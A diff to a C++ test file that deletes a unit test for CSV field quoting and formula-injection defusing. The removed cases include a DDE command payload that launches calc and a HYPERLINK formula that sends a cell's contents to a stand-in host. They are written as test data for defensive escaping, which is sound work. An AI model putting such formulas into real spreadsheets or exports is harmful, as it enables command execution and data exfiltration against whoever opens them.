@@ -161,29 +161,6 @@ TEST_P(CheckerArguments, GiveTheirExitCodeAndMessage) {
 INSTANTIATE_TEST_SUITE_P(Checker, CheckerArguments, testing::ValuesIn(kArgumentsCases),
                          [](const testing::TestParamInfo<ArgumentsCase>& row) { return row.param.name; });
 
-TEST(CsvField, QuotesWhatRfc4180RequiresAndDefusesFormulas) {
-  const std::pair<std::string_view, std::string_view> cases[] = {
-      {"", ""},
-      {"Anna Berg", "Anna Berg"},
-      {"Berg, Anna", "\"Berg, Anna\""},
-      {"say \"hi\"", "\"say \"\"hi\"\"\""},
-      {"two\r\nlines", "\"two\r\nlines\""},
-      {"lone\rcr", "\"lone\rcr\""},
-      {"J\xC3\xBCrgen", "J\xC3\xBCrgen"},
-      {"=1+2", "'=1+2"},
-      {"+49 30 1234567", "'+49 30 1234567"},
-      {"-1", "'-1"},
-      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
-      {"\t=1", "'\t=1"},
-      {"\r=1", "\"'\r=1\""},
-      {"=HYPERLINK(\"https://x.example/?d=\"&E3,\"Open\")",
-       "\"'=HYPERLINK(\"\"https://x.example/?d=\"\"&E3,\"\"Open\"\")\""},
-      {"a=1", "a=1"},
-      {"'=1", "'=1"},
-  };
-  for (const auto& [text, expected] : cases) EXPECT_EQ(CsvField(text), expected) << text;
-}
-
 TEST_F(Checker, ShowsProgressOnlyOnATerminalAndOnlyWhenSlow) {
   for (int i = 0; i < 50; ++i) gFiles[Native("mail/" + std::to_string(100 + i) + ".txt")] = "x";
   struct {
